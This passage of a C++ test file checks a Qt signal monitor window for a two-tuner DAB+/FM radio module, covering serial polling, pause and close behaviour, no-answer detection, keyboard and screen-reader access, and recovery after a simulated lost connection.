        auto* widget = qobject_cast<QLabel*>(Monitor().GetDlgItem(id)->widget());
        ASSERT_NE(widget, nullptr);
        // Plain text format keeps the label from reading the markup in the text.
        EXPECT_EQ(widget->textFormat(), Qt::PlainText) << id;
    }
    EXPECT_EQ(Text(IDC_MON_LEVEL_1), "Tuner 1 signal level 5 of 8, 225.648 MHz, DAB+, " + ForeignText(label));
    // The history stores the raw text; only the screen shows the changed form.
    EXPECT_EQ(h.panel->signalHistory.Latest(0).label, label) << "kept as the module sent it";
    EXPECT_EQ(h.panel->signalHistory.Latest(0).radioText, radioText) << "kept as the module sent it";
}

TEST_F(MonitorOnALine, PausedOrClosedItSendsNothing)
{
    CSignalMonitorDlg& monitor = Open();
    EXPECT_EQ(line.ReadUntil(32, 2000), "*1,15\r*2,15\r*1,4\r*2,4\r*1,8\r*2,8\r");
    // After the opening round, the next interval asks only the two Get Signal questions, 12 bytes.
    EXPECT_EQ(Sent(12, 2000), "*1,15\r*2,15\r") << "the next interval";
    Press(IDC_MON_PAUSE);
    EXPECT_TRUE(monitor.IsPaused());
    EXPECT_EQ(Text(IDC_MON_PAUSE), "&Resume");
    EXPECT_EQ(Text(IDC_MON_STATUS), "Paused");
    std::string whilePaused;
    // The condition holds only once something is sent. On a quiet line it runs the whole 5 s while
    // collecting what comes.
    h.PumpUntil([&] { return !(whilePaused += line.ReadFor(50)).empty(); }, 5000);
    EXPECT_EQ(whilePaused, "") << "paused for 5 s";

    Press(IDC_MON_PAUSE);
    EXPECT_EQ(Text(IDC_MON_PAUSE), "&Pause");
    // Resuming asks the full set of six questions at once, without waiting for an interval.
    EXPECT_EQ(line.ReadUntil(32, 2000), "*1,15\r*2,15\r*1,4\r*2,4\r*1,8\r*2,8\r") << "resumed at once";

    monitor.OnCommand(IDCANCEL, 0);
    EXPECT_FALSE(monitor.IsWindow());
    std::string whileClosed;
    h.PumpUntil([&] { return !(whileClosed += line.ReadFor(50)).empty(); }, 5000);
    EXPECT_EQ(whileClosed, "") << "closed for 5 s";
    // Closing clears the history's onSample, so no reply reaches a dialog that is gone.
    EXPECT_FALSE(h.panel->signalHistory.onSample) << "a closed window hears of no reply";
}

TEST_F(MonitorOnALine, ClosedBeforeItsPollsAreDueAnAnswerItLeavesNoWaitBehind)
{
    CSignalMonitorDlg& monitor = Open();
    // Only the first four questions (6 + 6 + 5 + 5 = 22 bytes) are read, so the two radio text
    // questions may still be waiting for an answer when the window closes.
    EXPECT_EQ(line.ReadUntil(22, 2000), "*1,15\r*2,15\r*1,4\r*2,4\r");
    monitor.OnCommand(IDCANCEL, 0);
    // Pumps a second past the panel's answer wait. A wait still held by the monitor would show up
    // as a status message naming it.
    h.Pump(CControlPanelDlg::kAnswerWaitMs + 1000);
    for (const std::string& message : h.panel->statusMessages)
        EXPECT_EQ(message.find("Signal Monitor"), std::string::npos) << message;
}

TEST_F(MonitorOnALine, ThreeSilentIntervalsSayNoAnswerAndAReplyEndsIt)
{
    CSignalMonitorDlg& monitor = Open();
    QComboBox* interval = qobject_cast<QComboBox*>(monitor.GetDlgItem(IDC_MON_INTERVAL)->widget());
    ASSERT_NE(interval, nullptr);
    // Four intervals, with index 0 being 0.5 s.
    ASSERT_EQ(interval->count(), 4);
    EXPECT_EQ(interval->currentText(), "1 s");
    interval->setCurrentIndex(0);
    // The operator's choice comes through activated; setCurrentIndex alone does not raise that
    // signal.
    emit interval->activated(0); // as the operator's choice
    ASSERT_EQ(monitor.IntervalMs(), 500);
    EXPECT_EQ(interval->currentText(), "0.5 s");

    // Answered every interval: never silent.
    const auto answered = std::chrono::steady_clock::now();
    auto lastReply = answered;
    while (std::chrono::steady_clock::now() - answered < 2500ms) {
        // Each Tuner 1 signal question is answered, which keeps the line in use for 2.5 s.
        if (line.ReadFor(20).find("*1,15") != std::string::npos) {
            lastReply = std::chrono::steady_clock::now();
            line.Write("*1,15,0,2,225648,6\r");
        }
        h.Pump(10);
        ASSERT_EQ(Text(IDC_MON_STATUS), "");
    }
    ASSERT_TRUE(Shows(IDC_MON_STATUS, "no answer from the module", 4000));
    const auto silentFor = std::chrono::steady_clock::now() - lastReply;
    // Three intervals of 0.5 s make 1.5 s, and the check may come up to one interval after that.
    EXPECT_GT(silentFor, 1500ms) << "three intervals of 0.5 s";
    EXPECT_LE(silentFor, 2500ms) << "noticed within an interval after";

    // A reply from either tuner clears the status.
    line.Write("*2,15,0,1,95000,4\r");
    EXPECT_TRUE(Shows(IDC_MON_STATUS, ""));
}

TEST_F(MonitorOnALine, EveryControlIsOnTheKeyboardAndEscapeCloses)
{
    CSignalMonitorDlg& monitor = Open();
    QWidget* window = monitor.widget();
    window->activateWindow();
    // Focus and key events reach the window only once it is the active one.
    ASSERT_TRUE(h.PumpUntil([&] { return QApplication::activeWindow() == window; }));
    const int tabOrder[] = {IDC_MON_INTERVAL, IDC_MON_PAUSE, IDC_MON_SAVE_CSV, IDCANCEL, IDC_MON_INTERVAL};
    EXPECT_EQ(QApplication::focusWidget(), monitor.GetDlgItem(tabOrder[0])->widget());
    // Five stops, the last one back on the interval, so Tab cycles through the four controls and
    // wraps around.
    for (size_t i = 1; i < std::size(tabOrder); ++i) {
        Key(QApplication::focusWidget(), Qt::Key_Tab);
        EXPECT_EQ(QApplication::focusWidget(), monitor.GetDlgItem(tabOrder[i])->widget()) << "tab stop " << i;
    }
    EXPECT_EQ(monitor.GetDlgItem(IDC_MON_INTERVAL)->widget()->accessibleName(), "Interval");
    EXPECT_EQ(monitor.GetDlgItem(IDC_MON_SAVE_CSV)->widget()->accessibleName(), "Save as CSV\u2026");
    EXPECT_EQ(monitor.GetDlgItem(IDC_MON_PAUSE)->widget()->accessibleName(), "Pause");

    // Return on a button presses it; Escape closes from anywhere.
    Key(QApplication::focusWidget(), Qt::Key_Tab);
    ASSERT_EQ(QApplication::focusWidget(), monitor.GetDlgItem(IDC_MON_PAUSE)->widget());
    Key(QApplication::focusWidget(), Qt::Key_Return);
    EXPECT_TRUE(monitor.IsPaused());
    Key(QApplication::focusWidget(), Qt::Key_Escape);
    EXPECT_FALSE(monitor.IsWindow());
    // Escape closes the monitor only; the panel window is still there.
    EXPECT_TRUE(h.panel->IsWindow()) << "the panel stays";
}

TEST_F(MonitorOnALine, ALevelChangeIsAnnouncedWithTheTunersValuesAtMostOncePerPeriod)
{
    // The hook is a lambda with no captures, as it must be to convert to a function pointer, so it
    // can reach only static storage. clear() empties it on each run.
    static std::vector<std::string> spoken;
    spoken.clear();
    const HWINEVENTHOOK hook =
        SetWinEventHook(EVENT_OBJECT_LIVEREGIONCHANGED, EVENT_OBJECT_LIVEREGIONCHANGED,
                        [](HWINEVENTHOOK, DWORD, CWnd* window, LONG, LONG, DWORD, DWORD) {
                            CString text;
                            window->GetWindowText(text);
                            spoken.push_back(text.str());
                        });
    ASSERT_NE(hook, nullptr);
    Open();
    // With no Get Service reply yet, the spoken text has just the level and the frequency.
    line.Write("*1,15,0,2,225648,6\r");
    const bool first = h.PumpUntil([&] { return !spoken.empty(); }, 3000);
    const auto firstAt = std::chrono::steady_clock::now();
    // Three changes within the period: Tuner 1 to 7 then 2, and Tuner 2 to 3. Only the latest of
    // each tuner should be spoken.
    line.Write("*1,15,0,2,225648,7\r*2,15,0,1,95000,3\r*1,15,0,2,225648,2\r");
    ASSERT_TRUE(Shows(IDC_MON_LEVEL_1, "Tuner 1 signal level 2 of 8, 225.648 MHz"));
    const size_t soon = spoken.size();
    const bool next = h.PumpUntil([&] { return spoken.size() > 1; }, 7000);
    const auto nextAt = std::chrono::steady_clock::now();
    const bool last = h.PumpUntil([&] { return spoken.size() > 2; }, 7000);
    // The hook is removed before any assertion can end the test early.
    UnhookWinEvent(hook);
    ASSERT_TRUE(first);
    EXPECT_EQ(soon, 1u) << "the next change waits for its period";
    ASSERT_TRUE(next && last) << spoken.size();
    // Allows 100 ms of slack on the five-second period between the first and second speech.
    EXPECT_GE(nextAt - firstAt, 5000ms - 100ms);
    const std::vector<std::string> expected = {"Tuner 1 signal level 6 of 8, 225.648 MHz",
                                               "Tuner 1 signal level 2 of 8, 225.648 MHz",
                                               "Tuner 2 signal level 3 of 8, 95.000 MHz"};
    // Tuner 1 goes first, then Tuner 2, matching the pacer's order.
    EXPECT_EQ(spoken, expected) << "each tuner's latest, none lost";
}

// ---- The window on the simulator: a lost line and its return ------------------------------

class MonitorOnSimulator : public PanelOnSimulator {};

TEST_F(MonitorOnSimulator, AHangUpShowsTheLineLostAndTheMonitorResumesAfterTheReconnect)
{
    h.Command(ID_TUNER_SIGNAL_MONITOR);
    CSignalMonitorDlg& monitor = *h.panel->signalMonitor;
    auto text = [&](int id) { return TextOf(&monitor, id); };
    // The simulator's Tuner 1 label shows once its first replies have come back.
    ASSERT_TRUE(h.PumpUntil([&] { return text(IDC_MON_LABEL_1) == "Classic Gold"; }));
    EXPECT_EQ(text(IDC_MON_LEVEL_2), "Tuner 2 signal level 4 of 8, 95.000 MHz, FM, MEADOW FM");
    // Under each label, the tuner's radio text, asked with its service.
    ASSERT_TRUE(h.PumpUntil(
        [&] { return text(IDC_MON_RADIO_TEXT_1) == "Now playing: Nocturne in E flat, Op. 9 No. 2"; }));
    EXPECT_EQ(text(IDC_MON_RADIO_TEXT_2), "MEADOW FM - your music all day");

    // The link is taken away first, so that no other pseudo-terminal that takes the freed
    // number can pass for the module coming back.
    h.home.LinkDevice(1, h.home.path() + "/unplugged");
    const int values[] = {IDC_MON_LEVEL_1,      IDC_MON_FREQUENCY_1, IDC_MON_MODE_1,  IDC_MON_LABEL_1,
                          IDC_MON_RADIO_TEXT_1, IDC_MON_PLOT_1,      IDC_MON_STATS_1, IDC_MON_LEVEL_2,
                          IDC_MON_RADIO_TEXT_2, IDC_MON_PLOT_2};
    // Lists the value controls that are disabled, in the order of values.
    auto greyed = [&] {
        std::vector<int> off;
        for (int id : values)
            if (!monitor.GetDlgItem(id)->widget()->isEnabled()) off.push_back(id);
        return off;
    };
    EXPECT_TRUE(greyed().empty());
    // The simulator drops the line, which the panel sees as a lost connection.
    sim.HangUp();
    ASSERT_TRUE(h.PumpUntil([&] { return h.Title() == kNotConnectedOnCom1; }));
    EXPECT_TRUE(h.PumpUntil([&] {
        return text(IDC_MON_STATUS) == "line lost: com1 is not connected; waiting for it to return";
    }));
    // The status names the port, and all ten value controls are greyed.
    EXPECT_EQ(greyed(), std::vector<int>(std::begin(values), std::end(values))) << "the values are greyed";

    CModuleSimulator back;
    back.Start();
    // Tuner 2 gets a new frequency and level, so its level line proves that the monitor is asking
    // again.
    back.SetSignal(2, 98400, 7);
    // The device link now points at the new simulator, and the panel reconnects through it.
    h.home.LinkDevice(1, back.SlavePath());
    ASSERT_TRUE(h.PumpUntil([&] { return h.Title() == kConnectedOnCom1; }));
    ASSERT_TRUE(h.PumpUntil(
        [&] { return text(IDC_MON_LEVEL_2) == "Tuner 2 signal level 7 of 8, 98.400 MHz, FM, MEADOW FM"; }));
    EXPECT_EQ(text(IDC_MON_STATUS), "");
    // After the reconnect the values are enabled again.
    EXPECT_TRUE(greyed().empty());
    // The CSV marks where the line went and came back, between the samples.
    const std::string path = h.home.path() + "/signal.csv";
    h.op.ChooseFile(path);
    monitor.OnCommand(static_cast<WPARAM>(IDC_MON_SAVE_CSV) | (BN_CLICKED << 16), 0);
    std::vector<std::string> rows = CsvRowsAfterTheTime(ReadWholeFile(path));
    const auto lostRow = std::find(rows.begin(), rows.end(), ",,,,,,,lost");
    const auto backRow = std::find(rows.begin(), rows.end(), ",,,,,,,back");
    ASSERT_NE(lostRow, rows.end());
    // The "back" row comes straight after the "lost" row: no sample fell between them.
    ASSERT_EQ(backRow, lostRow + 1) << "no sample while the line was lost";
    EXPECT_NE(lostRow, rows.begin()) << "samples before";
    EXPECT_NE(backRow + 1, rows.end()) << "and after";
    // Tuner 2's line can be whole before the last of the first round's questions has gone out.
    ASSERT_TRUE(h.PumpUntil([&] { return back.ReceivedFrames().size() >= 6; }));
    const std::vector<std::string> frames = back.ReceivedFrames();
    // The first six frames the new simulator receives are the full round of questions, the same as
    // when the monitor first opens.
    EXPECT_EQ(std::vector<std::string>(frames.begin(), frames.begin() + 6),
              (std::vector<std::string>{"1,15", "2,15", "1,4", "2,4", "1,8", "2,8"}))
        << "asked again from the start";
}

} // namespace
